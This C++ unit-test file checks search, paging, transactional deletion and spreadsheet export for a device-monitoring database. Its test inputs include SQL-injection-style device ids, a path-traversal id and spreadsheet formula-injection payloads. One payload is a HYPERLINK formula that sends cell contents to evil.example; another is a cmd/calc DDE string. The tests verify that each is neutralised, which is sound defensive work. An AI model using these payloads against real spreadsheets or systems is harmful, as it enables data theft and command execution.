// Searches, deletion and export over a real DATA.mdb: the device filters
// (all projects, all devices of a project, one device, none), ids that hold
// quotes and brackets, order and paging, row counts, the plan's index,
// deleting exact IDs in one transaction, and the export file byte for byte.
#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <algorithm>
#include <sys/stat.h>

#include "acquisition/dbstore.h"
#include "query/export.h"
#include "query/search.h"
#include "support/db_fixture.h"
#include "support/raw_record.h"

namespace {

// Raw record whose numbers follow base: with base 0 a row reads back with statuses 1, 2, 3,
// TempValue -4 (the base - 4 passed here) and channels 100 to 131; base 1000 gives 1001 and 996 at
// the ends of the statuses and channels 1100 to 1131; base -50 gives TempValue -54 and a first
// channel of 50.
TMonitorDataSource Raw(const QString &id, TDateTime t, int base = 0) { return TestRawRecord(id, t, base, base - 4); }

struct Search : FreshDatabaseTest {
    std::unique_ptr<TDbConnection> conn;
    const TDateTime t0 = dt::Encode(2026, 12, 1, 0, 0, 0);

    void SetUp() override {
        FreshDatabaseTest::SetUp();
        // A fatal failure in the base SetUp ends here without opening a connection; gtest then
        // skips the test body.
        if (HasFatalFailure()) return;
        conn = std::make_unique<TDbConnection>(path);
    }
    TDateTime At(int minutes) const { return t0 + minutes * 60 * dt::kOneSecond; }
    void Add(const QString &id, int minutes, int base = 0) {
        ASSERT_TRUE(StoreOriginalRow(*conn, Raw(id, At(minutes), base)));
    }
    // Request over minutes fromMin to toMin after t0; all asks for every device, and with all
    // unset the ids list is the filter, so an empty list finds nothing, as the cases below check.
    TSearchRequest Request(QStringList ids, int fromMin, int toMin, bool asc = true, bool all = false) const {
        TSearchRequest s;
        s.devIDs = std::move(ids);
        s.allDevices = all;
        s.start = At(fromMin);
        s.end = At(toMin);
        s.ascending = asc;
        return s;
    }
    // Device id and minute of each row a request finds, in order.
    std::vector<std::pair<QString, int>> Found(const TSearchRequest &s, int page = 1000) {
        std::vector<std::pair<QString, int>> out;
        SearchForEach(
            *conn, s,
            [&](const TSearchRow &r) {
                const TDateTime t = *dt::FromDbText(r[kColDateTime].toString());
                out.emplace_back(r[kColDeviceID].toString(), int(std::lround((t - t0) * 1440)));
                return true;
            },
            page);
        return out;
    }
};

}  // namespace

TEST_F(Search, DeviceFiltersFindTheirRowsAndCountThem) {
    const QString quote = "O'Neil";
    const QString bracket = "[D1] or 1=1 --";
    const QString tricky = "x') OR ('1'='1";
    // Ids with a quote, with brackets and with SQL-looking text are stored like the others; each
    // case must find its own rows and no other device's.
    for (const QString &id : {QString("A"), QString("B"), quote, bracket, tricky}) {
        Add(id, 0);
        Add(id, 10);
        Add(id, 100);  // outside the span below
    }
    struct Case {
        const char *name;
        QStringList ids;
        bool all;
        qint64 rows;
    };
    // Each device has rows at 0, 10 and 100 minutes and the span 0 to 10 keeps two, so five
    // devices give 10, one gives 2, two give 4, and a project without devices (ids empty, all
    // unset) gives 0.
    const std::vector<Case> cases = {
        {"all projects", {}, true, 10},
        {"one device", {"A"}, false, 2},
        {"devices of a project", {"A", "B"}, false, 4},
        {"project without devices", {}, false, 0},
        {"id with a quote", {quote}, false, 2},
        {"id with brackets", {bracket}, false, 2},
        {"id that reads as SQL", {tricky}, false, 2},
        {"unknown id", {"C"}, false, 0},
        {"ids with quotes in a list", {quote, tricky}, false, 4},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        const TSearchRequest s = Request(c.ids, 0, 10, true, c.all);
        // Three routes to one result must agree: the count, the rows walked and the IDs listed.
        EXPECT_EQ(SearchCount(*conn, s), c.rows);
        const auto rows = Found(s);
        EXPECT_EQ(qint64(rows.size()), c.rows);
        EXPECT_EQ(qint64(SearchIDs(*conn, s).size()), c.rows);
        for (const auto &[id, minute] : rows) {
            if (!c.all) {
                EXPECT_TRUE(c.ids.contains(id)) << id.toStdString();
            }
            EXPECT_LE(minute, 10);
        }
    }
    // The tables are all still there.
    EXPECT_EQ(DbCount(*conn, kTableOriginal), 15);
}

TEST_F(Search, SpanEndsAreIncluded) {
    // Of minutes -1, 0, 5, 10 and 11, the span 0 to 10 keeps 0, 5 and 10: both ends count.
    for (int m : {-1, 0, 5, 10, 11}) Add("A", m);
    EXPECT_EQ(SearchCount(*conn, Request({"A"}, 0, 10)), 3);
    const auto rows = Found(Request({"A"}, 0, 10));
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows.front().second, 0);
    EXPECT_EQ(rows.back().second, 10);
}

TEST_F(Search, OrderHoldsAcrossPagesAlsoWithEqualTimes) {
    // Three devices share every time stamp, so pages break inside a time.
    for (int m = 0; m < 7; ++m)
        for (const char *id : {"A", "B", "C"}) Add(id, m);
    for (bool asc : {true, false}) {
        // IDs rise with insertion and rows went in by time, so an ID list sorted in the request's
        // direction also shows the time order.
        const TSearchRequest s = Request({"A", "B", "C"}, 0, 100, asc);
        const std::vector<qint64> ids = SearchIDs(*conn, s);
        ASSERT_EQ(ids.size(), 21u);
        EXPECT_TRUE(asc ? std::is_sorted(ids.begin(), ids.end()) : std::is_sorted(ids.rbegin(), ids.rend()));
        // Page sizes 2 and 4 split the three rows of a time across pages, 21 is the whole result
        // in one page and 50 is more than all of it; the pages joined must equal SearchIDs.
        for (int page : {1, 2, 4, 21, 50}) {
            SCOPED_TRACE(page);
            TSearchCursor cur(*conn, s);
            std::vector<qint64> paged;
            std::vector<int> minutes;
            while (!cur.AtEnd())
                for (const TSearchRow &r : cur.Fetch(page)) {
                    paged.push_back(r[kColID].toLongLong());
                    minutes.push_back(int(std::lround((*dt::FromDbText(r[kColDateTime].toString()) - t0) * 1440)));
                }
            EXPECT_EQ(paged, ids);
            EXPECT_TRUE(asc ? std::is_sorted(minutes.begin(), minutes.end())
                            : std::is_sorted(minutes.rbegin(), minutes.rend()));
        }
    }
}

// The page index tells where every page begins, so any page, the last one
// included, is read directly by its key (never by skipping rows): the pages
// read that way are the result in order, also where rows share a time and
// where the IDs do not follow the times.
TEST_F(Search, PageIndexReadsAnyPageDirectly) {
    // Stored out of time order: IDs do not rise with the time.
    for (int k = 0; k < 23; ++k) {
        // Since 7 and 23 share no factor, k * 7 mod 23 visits each minute 0 to 22 once but out of
        // order (0, 7, 14, 21, 5, ...), so later IDs often carry earlier times.
        const int minute = (k * 7) % 23;
        for (const char *id : {"C", "A", "B"}) Add(id, minute);
    }
    struct Case {
        const char *name;
        QStringList ids;
        bool all;
    };
    for (const Case &c : {Case{"all devices", {}, true}, Case{"two devices", {"A", "C"}, false},
                          Case{"one device", {"B"}, false}, Case{"no device", {}, false}}) {
        for (bool asc : {true, false}) {
            // The span 0 to 20 keeps 21 of the 23 minutes: 63 rows for all devices, 42 for two, 21
            // for one, none for no device.
            const TSearchRequest s = Request(c.ids, 0, 20, asc, c.all);
            const std::vector<qint64> whole = SearchIDs(*conn, s);
            for (int pageRows : {1, 4, 5, 200}) {
                SCOPED_TRACE(std::string(c.name) + (asc ? " ascending " : " descending ") + std::to_string(pageRows));
                const auto index = SearchPageIndex(*conn, s, pageRows);
                ASSERT_TRUE(index.has_value());
                EXPECT_EQ(index->rows, qint64(whole.size()));
                // pageEnds holds the last key of each full page, so its size is rows / pageRows
                // rounded down: 63 rows in pages of 4 give 15 ends and 16 pages, the 16th holding
                // the last 3 rows.
                EXPECT_EQ(index->pageEnds.size(), whole.size() / size_t(pageRows));
                const int pages = int((whole.size() + size_t(pageRows) - 1) / size_t(pageRows));
                // From the last page back to the first, each on its own.
                for (int k = pages - 1; k >= 0; --k) {
                    // Page 0 starts with no key; page k starts after the key that ends page k - 1.
                    const std::optional<TSearchKey> after =
                        k == 0 ? std::nullopt : std::optional<TSearchKey>(index->pageEnds[size_t(k - 1)]);
                    std::vector<qint64> got;
                    for (const TSearchRow &r : SearchPageRows(*conn, s, after, pageRows))
                        got.push_back(r[kColID].toLongLong());
                    // The matching slice of the whole result, cut short on the last page.
                    const auto from = whole.begin() + qsizetype(k) * pageRows;
                    const std::vector<qint64> want(from, std::min(from + pageRows, whole.end()));
                    EXPECT_EQ(got, want) << "page " << k;
                }
            }
        }
    }
    // The order itself: by time, then by ID.
    const TSearchRequest all = Request({}, 0, 20, true, true);
    std::vector<std::pair<QString, qint64>> keys;
    SearchForEach(*conn, all, [&](const TSearchRow &r) {
        keys.emplace_back(r[kColDateTime].toString(), r[kColID].toLongLong());
        return true;
    });
    EXPECT_EQ(keys.size(), 63u);
    // Pairs compare as DateTime text, then ID; the stored text is laid out year first with fixed
    // widths, so text order is time order.
    EXPECT_TRUE(std::is_sorted(keys.begin(), keys.end()));
    // Cancelled: no index.
    EXPECT_FALSE(SearchPageIndex(*conn, all, 10, [] { return false; }).has_value());
    // The page statement never skips rows by count.
    EXPECT_FALSE(SearchPageStatement(all, TSearchKey{"2026-12-01 00:05:00", 9}, 200).where.contains("OFFSET"));
}

TEST_F(Search, RowsHoldTheTableColumnsInOrder) {
    Add("A", 3, 1000);
    TSearchCursor cur(*conn, Request({"A"}, 0, 10));
    const auto rows = cur.Fetch(10);
    ASSERT_EQ(rows.size(), 1u);
    const TSearchRow &r = rows[0];
    // Each row carries all kSearchColumnCount columns, in table order.
    ASSERT_EQ(r.size(), kSearchColumnCount);
    EXPECT_EQ(r[kColDateTime].toString(), "2026-12-01 00:03:00");
    // The stored text uses dashes; SearchTimeText gives the same time with slashes, as the export
    // writes it.
    EXPECT_EQ(SearchTimeText(r[kColDateTime]), "2026/12/01 00:03:00");
    EXPECT_EQ(r[kColDeviceID].toString(), "A");
    EXPECT_EQ(r[kColFirstStatus].toLongLong(), 1001);
    EXPECT_EQ(r[kColFirstStatus + 3].toLongLong(), 996);
    EXPECT_EQ(r[kColFirstChannel].toLongLong(), 1100);
    EXPECT_EQ(r[kColFirstChannel + 31].toLongLong(), 1131);
    EXPECT_TRUE(cur.AtEnd());
}

TEST_F(Search, CaptionsGoByPositionAlsoWhenChannelsShareAName) {
    // Captions are filled by position: the device caption gets ID appended, the fourth status, not
    // given, becomes TempValue, the third channel CH03, and the repeated Bat and Level names each
    // keep their own column.
    const QStringList caps = SearchCaptions("时间", "设备", {"Bat", "Bat", "Sig"}, {"Level", "Level"});
    ASSERT_EQ(caps.size(), kSearchColumnCount);
    EXPECT_EQ(caps[kColID], "ID");
    EXPECT_EQ(caps[kColDateTime], "时间");
    EXPECT_EQ(caps[kColDeviceID], "设备ID");
    EXPECT_EQ(caps.mid(kColFirstStatus, 4), (QStringList{"Bat", "Bat", "Sig", "TempValue"}));
    EXPECT_EQ(caps[kColFirstChannel], "Level");
    EXPECT_EQ(caps[kColFirstChannel + 1], "Level");
    EXPECT_EQ(caps[kColFirstChannel + 2], "CH03");
    EXPECT_EQ(SearchColumnNames().size(), kSearchColumnCount);
}

TEST_F(Search, OneDeviceUsesTheDeviceTimeIndexWithoutSorting) {
    Add("A", 0);
    for (bool asc : {true, false}) {
        for (TSearchTable t : {TSearchTable::Original, TSearchTable::Physical}) {
            TSearchRequest s = Request({"A"}, 0, 10, asc);
            s.table = t;
            const QString plan = SearchPlan(*conn, s).join('\n');
            // The plan must search the device-time index with DeviceID as a parameter and the time
            // as a range, and must have no TEMP B-TREE step, the SQLite sign of a separate sort;
            // this is checked in both directions and for both tables.
            EXPECT_TRUE(plan.contains("(DeviceID=? AND DateTime>? AND DateTime<?)")) << plan.toStdString();
            EXPECT_FALSE(plan.contains("TEMP B-TREE")) << plan.toStdString();
        }
    }
}

// ---------------------------------------------------------------------------
// Deletion

TEST_F(Search, DeletingGoesByExactIDs) {
    for (int m = 0; m < 6; ++m) Add("A", m);
    const std::vector<qint64> ids = SearchIDs(*conn, Request({"A"}, 0, 10));
    ASSERT_EQ(ids.size(), 6u);
    // Deletes exactly the listed IDs and returns how many went: two of the three, since 99999 is
    // no row.
    EXPECT_EQ(DeleteRowsByID(*conn, TSearchTable::Original, {ids[1], ids[4], 99999}), 2);
    const std::vector<qint64> left = SearchIDs(*conn, Request({"A"}, 0, 10));
    EXPECT_EQ(left, (std::vector<qint64>{ids[0], ids[2], ids[3], ids[5]}));
    EXPECT_EQ(DeleteRowsByID(*conn, TSearchTable::Original, {}), 0);
    // The other table is not touched.
    EXPECT_EQ(DeleteRowsByID(*conn, TSearchTable::Physical, {ids[0]}), 0);
    // Four of the six Original rows remain: the Physical call found no row with that ID.
    EXPECT_EQ(DbCount(*conn, kTableOriginal), 4);
}

TEST_F(Search, ADeleteThatFailsHalfwayDeletesNothing) {
    for (int m = 0; m < 4; ++m) Add("A", m);
    const std::vector<qint64> ids = SearchIDs(*conn, Request({"A"}, 0, 10));
    // A trigger that aborts when the row with ids[2] is deleted, so the call fails inside its
    // list.
    conn->Exec(QString("CREATE TRIGGER no_delete BEFORE DELETE ON data_Original WHEN OLD.ID = %1 "
                       "BEGIN SELECT RAISE(ABORT, 'injected'); END")
                   .arg(ids[2]));
    EXPECT_THROW(DeleteRowsByID(*conn, TSearchTable::Original, ids), TDbError);
    // All four rows remain, ids[0] and ids[1] included, so the failed call deletes nothing.
    EXPECT_EQ(DbCount(*conn, kTableOriginal), 4);
}

// ---------------------------------------------------------------------------
// Export

TEST_F(Search, ExportFileByteForByte) {
    // Original row with base 0: statuses 1, 2, 3, TempValue -4 and channels 100 to 131, as the
    // expected row spells out.
    Add("D'1", 1, 0);
    TMonitorDataPhysical p;
    p.datetime = At(2);
    p.devID = "D'1";
    p.batVol = 3.6;
    p.chgVol = -0.125;
    p.sigValue = 0.1 + 0.2;  // stored rounded: 0.3
    p.temperature = 21;
    for (int k = 0; k < 32; ++k) p.chValue[size_t(k)] = k * 1.5;
    ASSERT_TRUE(StorePhysicalRow(*conn, p));
    const QStringList caps = SearchCaptions("时间", "设备", {"电池"}, {"水位"});
    const QString file = dir.filePath("out.xls");

    TSearchRequest s = Request({"D'1"}, 0, 10);
    TExportResult r = ExportSearch(*conn, s, caps, file);
    ASSERT_TRUE(r.ok) << r.error.toStdString();
    EXPECT_EQ(r.rows, 1);
    // Expected bytes: a three-byte prefix, then the header: ID, the time caption, the device
    // caption with ID, the one given status name, the default ChgVol, SigValue and TempValue, the
    // one given channel name, then CH02 to CH32; every field, the last too, ends in a tab, and
    // each line in CR LF.
    QByteArray expected("\xEF\xBB\xBF");
    expected +=
        "ID\t\xE6\x97\xB6\xE9\x97\xB4\t\xE8\xAE\xBE\xE5\xA4\x87ID\t\xE7\x94\xB5\xE6\xB1\xA0\tChgVol\tSigValue\tTempValue\t"
        "\xE6\xB0\xB4\xE4\xBD\x8D\t";
    for (int k = 2; k <= 32; ++k) expected += QString("CH%1\t").arg(k, 2, 10, QChar('0')).toLatin1();
    // Each table holds one row here and both come out with ID 1; the time is written with slashes.
    expected += "\r\n1\t2026/12/01 00:01:00\tD'1\t1\t2\t3\t-4\t";
    for (int k = 0; k < 32; ++k) expected += QByteArray::number(100 + k) + "\t";
    expected += "\r\n";
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), expected);
    f.close();

    s.table = TSearchTable::Physical;
    // The same file name again: the Physical export replaces the Original one.
    r = ExportSearch(*conn, s, caps, file);
    ASSERT_TRUE(r.ok) << r.error.toStdString();
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = f.readAll().split('\n');
    f.close();
    ASSERT_EQ(lines.size(), 3);  // header, one row, nothing after the last line end
    EXPECT_TRUE(lines[2].isEmpty());
    // Physical values in their shortest decimal form, 3.6, -0.125, 0.3 and 21, and each k * 1.5 as
    // QByteArray::number prints it.
    QByteArray row = "1\t2026/12/01 00:02:00\tD'1\t3.6\t-0.125\t0.3\t21\t";
    for (int k = 0; k < 32; ++k) row += QByteArray::number(k * 1.5) + "\t";
    EXPECT_EQ(lines[1], row + "\r");
}

TEST_F(Search, ExportOfAnEmptyResultWritesTheHeaderOnly) {
    const QString file = dir.filePath("empty.xls");
    const TExportResult r = ExportSearch(*conn, Request({"A"}, 0, 10), SearchCaptions("T", "D", {}, {}), file);
    ASSERT_TRUE(r.ok);
    EXPECT_EQ(r.rows, 0);
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray all = f.readAll();
    // With empty name lists every caption is a default, BatVol first and CH32 last, and the single
    // line end is the header's.
    EXPECT_TRUE(all.startsWith("\xEF\xBB\xBFID\tT\tDID\tBatVol\t"));
    EXPECT_TRUE(all.endsWith("CH32\t\r\n"));
    EXPECT_EQ(all.count('\n'), 1);
}

TEST_F(Search, AFailedOrCancelledExportReportsItAndKeepsTheOldFile) {
    for (int m = 0; m < 5; ++m) Add("A", m);
    const QStringList caps = SearchCaptions("T", "D", {}, {});
    // A folder that does not exist.
    TExportResult r = ExportSearch(*conn, Request({"A"}, 0, 10), caps, dir.filePath("missing/out.xls"));
    EXPECT_FALSE(r.ok);
    EXPECT_FALSE(r.error.isEmpty());
    EXPECT_FALSE(QFile::exists(dir.filePath("missing/out.xls")));
    // A destination that is a folder.
    QDir(dir.path()).mkdir("folder.xls");
    r = ExportSearch(*conn, Request({"A"}, 0, 10), caps, dir.filePath("folder.xls"));
    EXPECT_FALSE(r.ok);
    EXPECT_FALSE(r.error.isEmpty());
    // A pipe of that name is no file to replace.
    const QString fifo = dir.filePath("pipe.xls");
    // mkfifo makes a named pipe; the export must fail and leave no regular file under that name.
    ASSERT_EQ(mkfifo(fifo.toLocal8Bit().constData(), 0600), 0);
    r = ExportSearch(*conn, Request({"A"}, 0, 10), caps, fifo);
    EXPECT_FALSE(r.ok);
    EXPECT_FALSE(QFileInfo(fifo).isFile());
    // Cancelled after two rows: the file of that name stays as it was.
    const QString file = dir.filePath("keep.xls");
    {
        QFile old(file);
        ASSERT_TRUE(old.open(QIODevice::WriteOnly));
        old.write("old");
    }
    // The progress callback gets the rows done and returns false once two are done, which cancels:
    // r.cancelled is set and r.ok is not.
    r = ExportSearch(*conn, Request({"A"}, 0, 10), caps, file, [](qint64 done) { return done < 2; });
    EXPECT_FALSE(r.ok);
    EXPECT_TRUE(r.cancelled);
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), "old");
    // keep.xls still holds old and is the only file whose name starts with keep, so no other file
    // of that name is left in the folder.
    EXPECT_EQ(QDir(dir.path()).entryList({"keep*"}, QDir::Files).size(), 1);
}

// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" as a
// formula: such texts get a leading apostrophe, numbers stay numbers.
TEST_F(Search, ExportedTextsNeverBecomeFormulas) {
    struct Case {
        QString id;        // the device id as stored
        QByteArray field;  // as written to the file
    };
    // Leading =, +, - and @ get an apostrophe, -5 included; the same characters later in the text
    // (A=1, D-1), or a text already starting with an apostrophe, stay as they are.
    const std::vector<Case> cases = {
        {R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", R"('=HYPERLINK("http://evil.example/?"&A1,"open"))"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"-5", "'-5"},  // a device id is a text, whatever it looks like
        {"A=1", "A=1"},
        {"'x", "'x"},
        {"D-1", "D-1"},
    };
    QStringList ids;
    for (size_t i = 0; i < cases.size(); ++i) {
        Add(cases[i].id, int(i), -50);  // TempValue -54: a negative number
        ids << cases[i].id;
    }
    // Captions go through the same rule: =T, @D with ID appended, the first status and the first
    // channel name get an apostrophe, Sig-Value does not.
    const QStringList caps = SearchCaptions("=T", "@D", {"-电池", "ChgVol", "Sig-Value"}, {"+水位"});
    const QString file = dir.filePath("guarded.xls");
    const TExportResult r = ExportSearch(*conn, Request(ids, 0, 100), caps, file);
    ASSERT_TRUE(r.ok) << r.error.toStdString();
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    // mid(3) drops the three-byte prefix; splitting on LF gives the header, one line per case and
    // an empty piece after the last line end.
    QList<QByteArray> lines = f.readAll().mid(3).split('\n');
    f.close();
    ASSERT_EQ(lines.size(), qsizetype(cases.size()) + 2);
    // chopped(1) removes the CR before the line is split into fields.
    const QList<QByteArray> header = lines[0].chopped(1).split('\t');
    EXPECT_EQ(header[kColDateTime], "'=T");
    EXPECT_EQ(header[kColDeviceID], "'@DID");
    EXPECT_EQ(header[kColFirstStatus], "'-\xE7\x94\xB5\xE6\xB1\xA0");
    EXPECT_EQ(header[kColFirstStatus + 2], "Sig-Value");
    EXPECT_EQ(header[kColFirstChannel], "'+\xE6\xB0\xB4\xE4\xBD\x8D");
    for (size_t i = 0; i < cases.size(); ++i) {
        const QList<QByteArray> fields = lines[qsizetype(i) + 1].chopped(1).split('\t');
        // The tab that ends every field leaves an empty last piece, one more than
        // kSearchColumnCount.
        ASSERT_EQ(fields.size(), kSearchColumnCount + 1) << i;
        EXPECT_EQ(fields[kColDeviceID], cases[i].field) << cases[i].id.toStdString();
        EXPECT_EQ(fields[kColFirstStatus + 3], "-54") << i;  // TempValue
        EXPECT_EQ(fields[kColDateTime], QString("2026/12/01 00:%1:00").arg(i, 2, 10, QChar('0')).toUtf8());
        EXPECT_EQ(fields[kColFirstChannel], "50") << i;
    }

    // Physical values are numbers too, negative ones as they are.
    TMonitorDataPhysical p;
    p.datetime = At(200);
    p.devID = "-5";
    p.batVol = -3.25;
    p.temperature = -12.5;
    ASSERT_TRUE(StorePhysicalRow(*conn, p));
    TSearchRequest s = Request({"-5"}, 0, 300);
    s.table = TSearchTable::Physical;
    ASSERT_TRUE(ExportSearch(*conn, s, caps, file).ok);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    lines = f.readAll().split('\n');
    f.close();
    ASSERT_EQ(lines.size(), 3);
    const QList<QByteArray> fields = lines[1].split('\t');
    // The device id -5 is text and gets the apostrophe; the Physical battery and temperature
    // values are numbers and keep their minus sign as is.
    EXPECT_EQ(fields[kColDeviceID], "'-5");
    EXPECT_EQ(fields[kColFirstStatus], "-3.25");
    EXPECT_EQ(fields[kColFirstStatus + 3], "-12.5");
}

// A value column that holds a text (a database file from another tool,
// without strict tables): the text is guarded, numbers are not.
TEST(ExportText, AValueColumnHoldingATextIsGuarded) {
    TSearchRow row;
    // Column c holds -c, so each expected number tells its position: -3 at kColFirstStatus and -10
    // at kColFirstChannel + 3 put statuses from column 3 and channels from column 7.
    for (int c = 0; c < kSearchColumnCount; ++c) row.append(QVariant(qint64(-c)));
    row[kColDateTime] = "2026-12-01 00:00:00";
    row[kColDeviceID] = "=D";
    row[kColFirstChannel] = "=1+1";
    row[kColFirstChannel + 1] = QVariant(-7.5);
    row[kColFirstChannel + 2] = QVariant();
    // chopped(2) removes the CR LF; the strings in value columns are guarded like any text, the
    // double and the integers are not, and the empty QVariant gives an empty field.
    const QList<QByteArray> fields = ExportRowLine(row).chopped(2).split('\t');
    ASSERT_EQ(fields.size(), kSearchColumnCount + 1);
    EXPECT_EQ(fields[kColID], "0");
    EXPECT_EQ(fields[kColDateTime], "2026/12/01 00:00:00");
    EXPECT_EQ(fields[kColDeviceID], "'=D");
    EXPECT_EQ(fields[kColFirstStatus], "-3");
    EXPECT_EQ(fields[kColFirstChannel], "'=1+1");
    EXPECT_EQ(fields[kColFirstChannel + 1], "-7.5");
    EXPECT_EQ(fields[kColFirstChannel + 2], "");
    EXPECT_EQ(fields[kColFirstChannel + 3], "-10");
}

TEST(ExportText, OnlyAFormulaStartIsGuarded) {
    // Only the first character counts: =, +, - and @ there are guarded, even alone; an empty text
    // and a text starting with a space, digit, letter, apostrophe or any other character are left
    // as is.
    const std::vector<std::pair<QString, QString>> cases = {
        {"=1", "'=1"},  {"+", "'+"},
        {"-", "'-"},    {"@a", "'@a"},
        {"", ""},       {"1=", "1="},
        {" =1", " =1"}, {"x@y", "x@y"},
        {"'=1", "'=1"}, {QString::fromUtf8("电=1"), QString::fromUtf8("电=1")},
    };
    for (const auto &[in, out] : cases) EXPECT_EQ(SpreadsheetText(in), out) << in.toStdString();
}

TEST(ExportName, ProposedNamesAreSafeFileNames) {
    const TDateTime a = dt::Encode(2026, 1, 2, 3, 4, 5), b = dt::Encode(2026, 12, 31, 23, 59, 0);
    struct Case {
        QString id;
        TSearchTable table;
        QString name;
    };
    // Names read DEV, the id with each slash, backslash, colon, star, question mark, double quote,
    // angle bracket, bar, tab and newline turned into _, then _OriginalDatas or _PhysicalDatas,
    // start and end as fourteen digits each joined by _, and .xls; an empty id leaves DEV right
    // before the table part.
    const std::vector<Case> cases = {
        {"VARN0001", TSearchTable::Original, "DEVVARN0001_OriginalDatas20260102030405_20261231235900.xls"},
        {"", TSearchTable::Physical, "DEV_PhysicalDatas20260102030405_20261231235900.xls"},
        {"a/b\\c:d*e?f\"g<h>i|j", TSearchTable::Original,
         "DEVa_b_c_d_e_f_g_h_i_j_OriginalDatas20260102030405_20261231235900.xls"},
        {"../../etc", TSearchTable::Original, "DEV_._.._etc_OriginalDatas20260102030405_20261231235900.xls"},
        {QString("x\ty\nz"), TSearchTable::Original, "DEVx_y_z_OriginalDatas20260102030405_20261231235900.xls"},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(ExportFileName(c.id, c.table, a, b), c.name);
        EXPECT_FALSE(ExportFileName(c.id, c.table, a, b).contains('/'));
    }
    // A leading dot becomes _ too: .hidden gives _hidden, and ../../etc, once its slashes are
    // replaced, gives _._.._etc.
    EXPECT_EQ(SafeFileNamePart(".hidden"), "_hidden");
}
